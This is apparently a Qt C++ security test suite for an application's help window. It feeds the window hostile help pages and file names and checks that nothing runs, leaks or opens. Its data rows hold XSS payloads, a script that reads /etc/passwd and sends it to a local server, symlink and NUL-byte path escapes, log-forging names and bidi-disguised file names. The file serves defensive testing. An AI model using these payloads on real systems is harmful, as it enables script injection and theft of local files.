// Help folders made to attack the help window: names and pages that try to run script, read files,
// reach the network, open outside programs or loop. Each must run nothing, read nothing, open
// nothing, and leave the window answering on the page it was sent to.

#include <QDesktopServices>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTreeWidget>
#include <QtTest>
#include <unistd.h>

#include "core/logging.h"
#include "support_help.h"

using namespace helptest;
using help::HelpWindow;

namespace {

// What a page's script does when it runs: a mark in the title that the test reads.
const char* kRun = "document.title='ran'";

} // namespace

class HostileTest : public QObject {
    Q_OBJECT
private slots:
    void initTestCase()
    {
        for (const char* scheme : {"http", "https", "file", "mailto"})
            QDesktopServices::setUrlHandler(scheme, &browser_, "open");
        QVERIFY(server_.listen(QHostAddress::LocalHost));
        connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* s = server_.nextPendingConnection()) {
                ++connections_;
                s->deleteLater();
            }
        });
    }
    void init()
    {
        wd_ = std::make_unique<WorkDir>();
        browser_.urls.clear();
        connections_ = 0;
    }

    void hostile_folders_data();
    void hostile_folders();
    void pictures_of_the_help_folder_still_show();
    void links_out_of_the_help_folder_data();
    void links_out_of_the_help_folder();
    void help_folder_reached_through_a_link();
    void links_that_lead_nowhere_data();
    void links_that_lead_nowhere();
    void followed_link_out_of_the_help_folder_says_why_data();
    void followed_link_out_of_the_help_folder_says_why();
    void followed_link_the_view_refuses_says_why_data();
    void followed_link_the_view_refuses_says_why();
    void names_from_the_help_folder_stay_one_log_line();
    void names_shown_as_spelt_data();
    void names_shown_as_spelt();
    void paths_cut_at_a_nul_data();
    void paths_cut_at_a_nul();

private:
    QString web(const QString& path) const
    {
        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server_.serverPort()).arg(path);
    }

    std::unique_ptr<WorkDir> wd_;
    Recorder browser_;
    QTcpServer server_;
    int connections_ = 0;
};

void HostileTest::hostile_folders_data()
{
    // Pages as "category/file" and their text; "@" in a text stands for the loopback server,
    // "~" for the working directory (outside the help folder). The action: "open:<title>",
    // "search:<words>", "category:<name>" or "click:<element id>" on the opened page.
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<QStringList>("texts");
    QTest::addColumn<QString>("action");
    QTest::addColumn<QString>("shown"); // text the page must show as text, "" for no check

    const QString img = QStringLiteral("<img src=x onerror=\"%1\">").arg(kRun);
    QTest::newRow("folder name on the category page")
        << QStringList{"1 A/a.html", "C" + img + "/"} << QStringList{"x", ""} << "category:C" + img << "C" + img;
    QTest::newRow("file name on the result page")
        << QStringList{"1 A/a.html", "1 A/T" + img + ".html"} << QStringList{"x", "findme"} << "search:findme"
        << "T" + img;
    QTest::newRow("file name on the error page") // "!" stands for bytes that are no UTF-8
        << QStringList{"1 A/a.html", "1 A/X" + img + ".html"} << QStringList{"x", "!"} << "open:X" + img << "X" + img;
    QTest::newRow("tag left open at the end of a page")
        << QStringList{"1 A/a.html"} << QStringList{QString("findme <img src=x onerror=\"%1\"").arg(kRun)}
        << "search:findme" << "";
    QTest::newRow("markup written as text in a page")
        << QStringList{"1 A/a.html"} << QStringList{QString("findme &lt;img src=x onerror=\"%1\"&gt;").arg(kRun)}
        << "search:findme" << QString("<img src=x onerror=\"%1\">").arg(kRun);
    QTest::newRow("script that reads a local file and sends it out")
        << QStringList{"1 A/a.html"}
        << QStringList{QString("<script>%1; fetch('file:///etc/passwd').then(r => r.text()).then(t => "
                               "{ location.href = '@leak?' + encodeURIComponent(t); });</script>x").arg(kRun)}
        << "open:a" << "";
    QTest::newRow("script that clicks a web link")
        << QStringList{"1 A/a.html"}
        << QStringList{QString("<a id=w href=\"@clicked\">w</a><script>%1; document.getElementById('w').click();</script>").arg(kRun)}
        << "open:a" << "";
    QTest::newRow("frame of its own page")
        << QStringList{"1 A/a.html"} << QStringList{"<p>self</p><iframe src=\"a.html\"></iframe>"} << "open:a" << "";
    QTest::newRow("web frame")
        << QStringList{"1 A/a.html"} << QStringList{"<iframe src=\"@frame\"></iframe>"} << "open:a" << "";
    QTest::newRow("refresh to the web")
        << QStringList{"1 A/a.html"} << QStringList{"<meta http-equiv=\"refresh\" content=\"0;url=@refresh\">x"}
        << "open:a" << "";
    QTest::newRow("refresh to its own page")
        << QStringList{"1 A/a.html"} << QStringList{"<meta http-equiv=\"refresh\" content=\"0;url=a.html\">x"}
        << "open:a" << "";
    QTest::newRow("script link")
        << QStringList{"1 A/a.html"} << QStringList{QString("<a id=j href=\"javascript:void(%1)\">j</a>").arg(kRun)}
        << "click:j" << "";
    QTest::newRow("pictures and styles from the web")
        << QStringList{"1 A/a.html"} << QStringList{"<link rel=stylesheet href=\"@s.css\"><img src=\"@p.png\">x"}
        << "open:a" << "";
    QTest::newRow("picture from outside the help folder")
        << QStringList{"1 A/a.html"} << QStringList{"<img id=o src=\"file://~/outside.png\">x"} << "open:a" << "";
    QTest::newRow("picture from outside by the scheme the window serves pictures under")
        << QStringList{"1 A/a.html"} << QStringList{"<img id=o src=\"tesmorak-help://~/outside.png\">x"} << "open:a" << "";
}

void HostileTest::hostile_folders()
{
    QFETCH(QStringList, files);
    QFETCH(QStringList, texts);
    QFETCH(QString, action);
    QFETCH(QString, shown);
    const QString server = web(QString());
    for (qsizetype i = 0; i < files.size(); ++i) {
        const QString path = help::HELP_DIR + "/" + files[i];
        if (path.endsWith('/')) {
            QVERIFY(QDir().mkpath(path));
            continue;
        }
        QString text = texts[i];
        text.replace("@", server).replace("~", QDir::currentPath());
        write_file(path, text == "!" ? QByteArray("\xff\xfe<p>") : text.toUtf8()); // as written: a page may well end inside a tag
    }
    write_file("outside.png", QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=="));

    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    const QString verb = action.section(':', 0, 0);
    const QString arg = action.section(':', 1);
    if (verb == "open") {
        // A refresh that fires while the page still loads, refused, ends that load unsuccessfully:
        // the page's load ending either way is what the rest of the test waits for.
        QSignalSpy opened(w.content_browser, &QWebEngineView::loadFinished);
        w.load_html_file_and_select_tree(path_of(w, arg));
        QVERIFY(opened.count() > 0 || opened.wait(30000));
    } else if (verb == "search") {
        QVERIFY(wait_load(w.content_browser, [&] { w.search_content(arg); }));
    } else if (verb == "category") {
        const QList<QTreeWidgetItem*> items = w.tree_widget->findItems(arg, Qt::MatchExactly);
        QCOMPARE(items.size(), 1);
        QVERIFY(wait_load(w.content_browser, [&] { w.on_tree_item_clicked(items[0], 0); }));
    } else if (verb == "click") {
        js(w.content_browser, "document.getElementById('" + arg + "').click(); true");
    }
    const QStringList history = w.navigation_history;
    const QString current = w.current_path();
    // Give refreshes, frames and handlers time to do what they would.
    QSignalSpy loads(w.content_browser, &QWebEngineView::loadFinished);
    QTest::qWait(1500);

    QVERIFY2(js(w.content_browser, "document.title").toString() != "ran", "a script ran");
    QCOMPARE(browser_.urls, QList<QUrl>());
    QCOMPARE(connections_, 0);
    QCOMPARE(w.navigation_history, history);
    QCOMPARE(w.current_path(), current);
    QVERIFY2(loads.count() <= 1, qPrintable(QString::number(loads.count()) + " loads"));
    QCOMPARE(js(w.content_browser, "Array.from(document.images).filter(i => i.naturalWidth > 0).length").toInt(), 0);
    if (!shown.isEmpty())
        QVERIFY2(body_text(w.content_browser).contains(shown), qPrintable(body_text(w.content_browser)));
    // Still answering: a search goes through at once.
    QVERIFY(wait_load(w.content_browser, [&] { w.search_content("zzz"); }));
}

void HostileTest::pictures_of_the_help_folder_still_show()
{
    const QByteArray png = QByteArray::fromBase64(
        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==");
    make_help({{"1 A/a.html", page("<img id=p src=\"pic.png\"><img id=e src=\"../Equations/f.png\">")},
               {"1 A/pic.png", png},
               {"Equations/f.png", png}});
    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    QVERIFY(QTest::qWaitFor([&] { return js(w.content_browser, "document.getElementById('p').naturalWidth").toInt() == 1; }, 5000));
    QCOMPARE(js(w.content_browser, "document.getElementById('e').naturalWidth").toInt(), 1);
}

void HostileTest::links_out_of_the_help_folder_data()
{
    // Links as "link path|target", both relative to the working directory; "~" is the help folder.
    // Outside it lie outside/secret.html (with the word "rootpw") and the folder outside/sub.
    QTest::addColumn<QStringList>("links");
    QTest::addColumn<QString>("target"); // the path the window is asked to show
    QTest::newRow("page linked to a file outside")
        << QStringList{"~/A/x.html|outside/secret.html"} << "~/A/x.html";
    QTest::newRow("folder linked outside")
        << QStringList{"~/ext|outside"} << "~/ext/secret.html";
    QTest::newRow("page linked into a folder linked outside")
        << QStringList{"~/ext|outside", "~/A/y.html|~/ext/secret.html"} << "~/A/y.html";
    QTest::newRow("back out through a folder link")
        << QStringList{"~/A/deep|outside/sub"} << "~/A/deep/../secret.html";
    QTest::newRow("category folder linked outside")
        << QStringList{"~/B|outside"} << "~/B/secret.html";
}

void HostileTest::links_out_of_the_help_folder()
{
    QFETCH(QStringList, links);
    QFETCH(QString, target);
    make_help({{"A/a.html", page("<p>rootpw is not here</p>")}});
    write_file("outside/secret.html", page("<p>root:x:0:0 rootpw</p>"));
    QVERIFY(QDir().mkpath("outside/sub"));
    QVERIFY(!QFileInfo::exists(help::HELP_DIR + "/A/secret.html"));
    auto expand = [](QString p) { return p.replace("~", help::HELP_DIR); };
    for (const QString& l : links)
        QVERIFY(QFile::link(QFileInfo(expand(l.section('|', 1))).absoluteFilePath(), expand(l.section('|', 0, 0))));
    const QString path = expand(target);
    QVERIFY(QFileInfo::exists(path));

    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    // The catalogue lists only the page of the help folder itself.
    QCOMPARE(w.doc_paths, help::OrderedMap({{"a", help::HELP_DIR + "/A/a.html"}}));
    const QStringList history = w.navigation_history;
    const QString current = w.current_path();
    QVERIFY(wait_load(w.content_browser, [&] { w.load_html_file_and_select_tree(path); }));
    const QString shown = body_text(w.content_browser);
    QVERIFY2(shown.contains(QString::fromUtf8("文件不在帮助目录中")), qPrintable(shown));
    QVERIFY(!shown.contains("root:x"));
    QCOMPARE(w.navigation_history, history);
    QCOMPARE(w.current_path(), current);
    QVERIFY(log_messages("WARNING").contains(QString::fromUtf8("拒绝读取帮助目录以外的文件: ") + path));
    // The search reads nothing outside either, also when the window is told of the page.
    w.doc_paths.emplace_back("planted", path);
    const help::SearchResults hits = w.search_html_content("root:x");
    QVERIFY(hits.empty());
    QCOMPARE(w.search_html_content("rootpw").size(), size_t(1));
    QVERIFY(!w._get_cached_content(path));
}

void HostileTest::help_folder_reached_through_a_link()
{
    // A per-user tree may reach the installed help folder through a link, and a page may be a
    // link to another page of the folder: both stay inside.
    write_file("installed/HELPContent/A/a.html", page("<p>first page</p>"));
    write_file("installed/HELPContent/A/b.html", page("<p>linked words</p>"));
    QVERIFY(QFile::link(QFileInfo("installed").absoluteFilePath(), "Tesmorak HELP"));
    QVERIFY(QFile::link(QFileInfo("installed/HELPContent/A/b.html").absoluteFilePath(),
                        "installed/HELPContent/A/c.html"));
    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    QCOMPARE(w.doc_paths.size(), size_t(3));
    QVERIFY(wait_load(w.content_browser, [&] { w.load_html_file_and_select_tree(path_of(w, "c")); }));
    QCOMPARE(body_text(w.content_browser), QString("linked words"));
    QCOMPARE(w.current_path(), path_of(w, "c"));
    QCOMPARE(w.search_html_content("linked words").size(), size_t(2));
    QCOMPARE(log_messages("WARNING").filter(QString::fromUtf8("帮助目录以外")), QStringList());
}

void HostileTest::links_that_lead_nowhere_data()
{
    // Links as in links_out_of_the_help_folder ("link path|target", "~" the help folder); the
    // page judged is ~/A/p.html. Outside lie outside/secret.html and the folder outside/sub;
    // outside/later.html does not exist yet.
    QTest::addColumn<QStringList>("links");
    QTest::addColumn<bool>("inside");
    QTest::newRow("link to a file outside that is not there yet")
        << QStringList{"~/A/p.html|outside/later.html"} << false;
    QTest::newRow("link to a page of the folder that is not there") << QStringList{"~/A/p.html|~/A/gone.html"} << true;
    QTest::newRow("two links that lead to each other")
        << QStringList{"~/A/p.html|~/A/q.html", "~/A/q.html|~/A/p.html"} << false;
    QTest::newRow("link to itself") << QStringList{"~/A/p.html|~/A/p.html"} << false;
    QTest::newRow("chain of links that ends inside") << QStringList{"~/A/p.html|~/A/q.html", "~/A/q.html|~/A/a.html"} << true;
    QTest::newRow("chain of links that ends outside")
        << QStringList{"~/A/p.html|~/A/q.html", "~/A/q.html|outside/secret.html"} << false;
    QTest::newRow("link into a folder linked outside, not there yet")
        << QStringList{"~/ext|outside/sub", "~/A/p.html|~/ext/later.html"} << false;
}

void HostileTest::links_that_lead_nowhere()
{
    QFETCH(QStringList, links);
    QFETCH(bool, inside);
    make_help({{"A/a.html", page("<p>first page</p>")}});
    write_file("outside/secret.html", page("<p>root:x:0:0 rootpw</p>"));
    QVERIFY(QDir().mkpath("outside/sub"));
    auto expand = [](QString p) { return p.replace("~", help::HELP_DIR); };
    for (const QString& l : links)
        QVERIFY(QFile::link(QFileInfo(expand(l.section('|', 1))).absoluteFilePath(), expand(l.section('|', 0, 0))));
    const QString path = expand("~/A/p.html");
    // Judged the same however the path is written: as the catalogue forms it and as a link gives it.
    QCOMPARE(help::inside_help_folder(path), inside);
    QCOMPARE(help::inside_help_folder(QFileInfo(path).absoluteFilePath()), inside);

    HelpWindow w;
    QCOMPARE(path_of(w, "a"), help::HELP_DIR + "/A/a.html");
    QCOMPARE(path_of(w, "p") == path, inside);
    QVERIFY(w.search_html_content("rootpw").empty());
}

void HostileTest::followed_link_out_of_the_help_folder_says_why_data()
{
    // The link of the page and what it leads to, a link in the help folder to a place outside.
    QTest::addColumn<QString>("href");
    QTest::addColumn<QString>("target");
    QTest::newRow("page") << "x.html" << "outside/secret.html";
    QTest::newRow("text file") << "notes.txt" << "outside/notes.txt";
    QTest::newRow("folder") << "ext/" << "outside/sub";
    QTest::newRow("page in a folder linked outside") << "ext2/secret.html" << "outside";
}

void HostileTest::followed_link_out_of_the_help_folder_says_why()
{
    QFETCH(QString, href);
    QFETCH(QString, target);
    make_help({{"A/a.html", page(QString("<a id=l href=\"%1\">out</a>").arg(href).toUtf8())}});
    write_file("outside/secret.html", page("<p>root:x:0:0 rootpw</p>"));
    write_file("outside/notes.txt", "root:x:0:0 rootpw");
    QVERIFY(QDir().mkpath("outside/sub"));
    const QString link = help::HELP_DIR + "/A/" + href.section('/', 0, 0);
    QVERIFY(QFile::link(QFileInfo(target).absoluteFilePath(), link));

    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    const QStringList history = w.navigation_history;
    const QString current = w.current_path();
    // The user clicks and learns why nothing of it is shown; the page it was on stays current.
    QVERIFY(click_until_load(w.content_browser, "document.getElementById('l').click(); true"));
    const QString shown = body_text(w.content_browser);
    QVERIFY2(shown.contains(QString::fromUtf8("文件不在帮助目录中")), qPrintable(shown));
    QVERIFY2(shown.contains(QFileInfo(help::HELP_DIR + "/A/" + href).absoluteFilePath().section('/', -2)), qPrintable(shown));
    QVERIFY(!shown.contains("root:x"));
    QCOMPARE(w.navigation_history, history);
    QCOMPARE(w.current_path(), current);
    QCOMPARE(log_messages("WARNING").filter(QString::fromUtf8("拒绝读取帮助目录以外的文件: ")).size(), 1);
}

void HostileTest::followed_link_the_view_refuses_says_why_data()
{
    // Links the web engine refuses itself before any routing sees them ("~" for the working
    // folder, absolute): a file address that holds "%00".
    QTest::addColumn<QString>("href");
    QTest::newRow("page of the folder, cut at a NUL") << "b.html%00.html";
    QTest::newRow("nothing but a NUL") << "%00";
    QTest::newRow("page outside, cut at a NUL") << "../../../outside/secret.html%00.html";
    QTest::newRow("absolute address, cut at a NUL") << "file://~/outside/secret.html%00";
}

void HostileTest::followed_link_the_view_refuses_says_why()
{
    QFETCH(QString, href);
    href.replace("~", QDir::currentPath());
    make_help({{"A/a.html", page(QString("<a id=l href=\"%1\">out</a>").arg(href).toUtf8())}, {"A/b.html", page("<p>b</p>")}});
    write_file("outside/secret.html", page("<p>root:x:0:0 rootpw</p>"));
    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    const QString from = path_of(w, "a");
    QCOMPARE(w.current_path(), from);
    const QStringList history = w.navigation_history;
    OpenWatch watch;
    QVERIFY(watch.watch("outside"));
    // The user clicks and learns why nothing is shown, where the view used to turn blank; the
    // page the link was on stays current.
    QVERIFY(click_until_load(w.content_browser, "document.getElementById('l').click(); true"));
    const QString why = QString::fromUtf8("网页视图拒绝打开这个链接：链接的地址无效（例如含有空字符 %00）");
    QTRY_VERIFY2_WITH_TIMEOUT(body_text(w.content_browser).contains(why), qPrintable(body_text(w.content_browser)), 30000);
    QVERIFY(body_text(w.content_browser).contains(from + QString::fromUtf8(" 中的链接")));
    QCOMPARE(w.navigation_history, history);
    QCOMPARE(w.current_path(), from);
    QCOMPARE(log_messages("WARNING").filter(QString::fromUtf8("拒绝打开页面中地址无效的链接（网页视图已拦截，例如地址中含有 %00）: ") + from).size(), 1);
    QCOMPARE(watch.opened(), QStringList());
    // Still answering: the next page shows at once.
    QVERIFY(wait_load(w.content_browser, [&] { w.load_html_file_and_select_tree(path_of(w, "b")); }));
    QCOMPARE(body_text(w.content_browser), QString("b"));
}

void HostileTest::names_from_the_help_folder_stay_one_log_line()
{
    // A page named with a line break and a record of its own, linked outside: the catalogue's
    // line about it, the window's and the reader's stay one line each, and forge nothing. The
    // control characters in its name refuse it before anything else is judged.
    const QString forged = QString::fromUtf8("x\n2026-01-01 00:00:00,000 - help_system - ERROR - forged\x1b[2J.html");
    make_help({{"A/a.html", page("<p>first page</p>")}});
    write_file("outside/secret.html", page("<p>rootpw</p>"));
    const QString linked = help::HELP_DIR + "/A/" + forged;
    QVERIFY(QFile::link(QFileInfo("outside/secret.html").absoluteFilePath(), linked));
    HelpWindow w;
    QCOMPARE(w.doc_paths.size(), size_t(1));
    w.load_html_file_and_select_tree(linked);
    const QString missing = help::HELP_DIR + "/A/" + forged.chopped(5) + "-gone.html";
    w.load_html_file_and_select_tree(missing);

    QVERIFY2(log_messages("ERROR").filter("forged").isEmpty(), qPrintable(read_log()));
    const QString escaped = QString::fromUtf8("x\\n2026-01-01 00:00:00,000 - help_system - ERROR - forged\\x1B[2J");
    const QStringList warnings = log_messages("WARNING");
    QVERIFY2(warnings.contains(QString::fromUtf8("跳过名称中含有控制字符的文件: ") + help::HELP_DIR + "/A/" + escaped + ".html"),
             qPrintable(read_log()));
    QVERIFY(warnings.contains(QString::fromUtf8("拒绝读取路径中含有控制字符的文件: ") + help::HELP_DIR + "/A/" + escaped + ".html"));
    QVERIFY(warnings.contains(QString::fromUtf8("拒绝读取路径中含有控制字符的文件: ") + help::HELP_DIR + "/A/" + escaped + "-gone.html"));
    QCOMPARE(warnings.filter(help::HELP_DIR).size(), 3);
}

void HostileTest::names_shown_as_spelt_data()
{
    // A page below the help folder, and its category and title as the tree shows them: the
    // direction controls written out, never turning the name round.
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("category");
    QTest::addColumn<QString>("title");
    QTest::newRow("override in a page name")
        << QString::fromUtf8("1 A/7.15abc\u202Elmth.exe.html") << "1 A" << "7.15 abc\\u202Elmth.exe";
    QTest::newRow("isolate and mark in a folder name")
        << QString::fromUtf8("B\u2067\u200Fx/p.html") << "B\\u2067\\u200Fx" << "p";
    QTest::newRow("single page named as its folder")
        << QString::fromUtf8("C\u202Ed/C\u202Ed.html") << "C\\u202Ed" << "C\\u202Ed";
}

void HostileTest::names_shown_as_spelt()
{
    QFETCH(QString, file);
    QFETCH(QString, category);
    QFETCH(QString, title);
    make_help({{"0 First/a.html", page("<p>first page</p>")}, {file, page("<p>disguised words</p>")}});
    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    const QList<QTreeWidgetItem*> categories = w.tree_widget->findItems(category, Qt::MatchExactly);
    QCOMPARE(categories.size(), 1);
    QTreeWidgetItem* item = nullptr;
    for (int i = 0; i < categories[0]->childCount(); ++i)
        if (categories[0]->child(i)->text(0) == title)
            item = categories[0]->child(i);
    QVERIFY(item);
    // The name as shown still leads to the page of that name.
    QVERIFY(wait_load(w.content_browser, [&] { w.on_tree_item_clicked(item, 0); }));
    QCOMPARE(body_text(w.content_browser), QString("disguised words"));
    QCOMPARE(w.current_path(), help::HELP_DIR + "/" + file);
    // The result list names it the same way.
    QVERIFY(wait_load(w.content_browser, [&] { w.search_content("disguised"); }));
    QVERIFY2(body_text(w.content_browser).contains(title), qPrintable(body_text(w.content_browser)));
    // And so does the page that says it cannot be read.
    QVERIFY(QFile::remove(help::HELP_DIR + "/" + file));
    QVERIFY(wait_load(w.content_browser, [&] { w.on_tree_item_clicked(item, 0); }));
    const QString error = body_text(w.content_browser);
    QVERIFY2(error.contains(QString::fromUtf8("文件读取失败")), qPrintable(error));
    QVERIFY2(error.contains(core::neutralized(help::HELP_DIR + "/" + file)), qPrintable(error));
    for (const QString& shown : {error, w.windowTitle()})
        for (const QChar c : shown)
            QVERIFY2(c.category() != QChar::Other_Format, qPrintable(QString::number(c.unicode(), 16)));
}

void HostileTest::paths_cut_at_a_nul_data()
{
    // What a page asks for, with "~" for the working folder and "^" for the page's own folder
    // (both absolute), or the path a followed link would hand the window ("open:" and the
    // path), and the log line that says the window refused it (empty where the web view does
    // not even ask). Outside the help folder lie outside/secret.png, outside/passwd and
    // outside/secret.html; beside the page lies pic_real.png. A NUL in a name would make the
    // system open what comes before it.
    QTest::addColumn<QString>("request");
    QTest::addColumn<QString>("refusal");
    const QString served = QString::fromUtf8("拒绝帮助页面加载路径中含有控制字符的文件: ");
    QTest::newRow("picture outside, cut to a name that is one")
        << "<img src=\"tesmorak-help:~/outside/secret.png%00.png\">" << served + "~/outside/secret.png\\x00.png";
    QTest::newRow("frame of a system file cut to a picture's name")
        << "<iframe src=\"tesmorak-help:~/outside/passwd%00.png\"></iframe>" << served + "~/outside/passwd\\x00.png";
    QTest::newRow("picture of the folder naming a file outside")
        << "<img src=\"tesmorak-help:^/pic_real.png%00/../../../../outside/secret.png\">"
        << served + "^/pic_real.png\\x00/../../../../outside/secret.png";
    QTest::newRow("picture by its file address") << "<img src=\"file://~/outside/secret.png%00.png\">" << QString();
    QTest::newRow("page by a path that a link hands on")
        << QString("open:~/outside/secret.html") + QChar(0) + ".html"
        << QString::fromUtf8("拒绝读取路径中含有控制字符的文件: ~/outside/secret.html\\x00.html");
}

void HostileTest::paths_cut_at_a_nul()
{
    QFETCH(QString, request);
    QFETCH(QString, refusal);
    const QByteArray png = QByteArray::fromBase64(
        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==");
    write_file("outside/secret.png", png);
    write_file("outside/passwd", "root:x:0:0 rootpw");
    write_file("outside/secret.html", page("<p>root:x:0:0 rootpw</p>"));
    const QString folder = QFileInfo(help::HELP_DIR + "/A").absoluteFilePath();
    auto expand = [&](QString t) { return t.replace("~", QDir::currentPath()).replace("^", folder); };
    const bool open = request.startsWith("open:");
    make_help({{"A/first.html", page("<p>first page</p>")},
               {"A/pic_real.png", png},
               {"A/page.html", page(open ? "<p>asks for nothing</p>" : expand(request).toUtf8().constData())}});
    refusal = expand(refusal);

    HelpWindow w;
    w.show();
    QVERIFY(wait_load(w.content_browser, [] {}));
    // From here on the kernel reports every open of a file in either folder, whoever opens it.
    OpenWatch watch;
    QVERIFY(watch.watch("outside"));
    QVERIFY(watch.watch(folder));
    const QStringList history = w.navigation_history;
    const QString current = w.current_path();
    if (open) {
        QVERIFY(wait_load(w.content_browser, [&] { w.load_html_file_and_select_tree(expand(request.mid(5))); }));
        // The user learns why nothing is shown, and stays where they were.
        const QString shown = body_text(w.content_browser);
        QVERIFY2(shown.contains(QString::fromUtf8("路径中含有控制字符")), qPrintable(shown));
        QCOMPARE(w.navigation_history, history);
        QCOMPARE(w.current_path(), current);
    } else {
        QVERIFY(wait_load(w.content_browser, [&] { w.load_html_file_and_select_tree(path_of(w, "page")); }));
        // Every picture has had its answer.
        QTRY_VERIFY_WITH_TIMEOUT(js(w.content_browser, "Array.from(document.images).every(i => i.complete)").toBool(), 30000);
    }
    // A frame has had its answer when the log speaks of the file it names. Only once every
    // request has been answered does the watch tell whether anything was opened on the way.
    if (request.contains("<iframe"))
        QTRY_VERIFY2_WITH_TIMEOUT(!log_messages("WARNING").filter("passwd").isEmpty(), qPrintable(read_log()), 30000);
    QCOMPARE(watch.opened(), open ? QStringList() : QStringList{"page.html"});
    if (!refusal.isEmpty())
        QTRY_VERIFY2_WITH_TIMEOUT(log_messages("WARNING").contains(refusal), qPrintable(read_log()), 30000);
    QCOMPARE(js(w.content_browser, "Array.from(document.images).filter(i => i.naturalWidth > 0).length").toInt(), 0);
    QVERIFY(!body_text(w.content_browser).contains("rootpw"));
}

HELP_TEST_MAIN(HostileTest)
#include "test_hostile.moc"
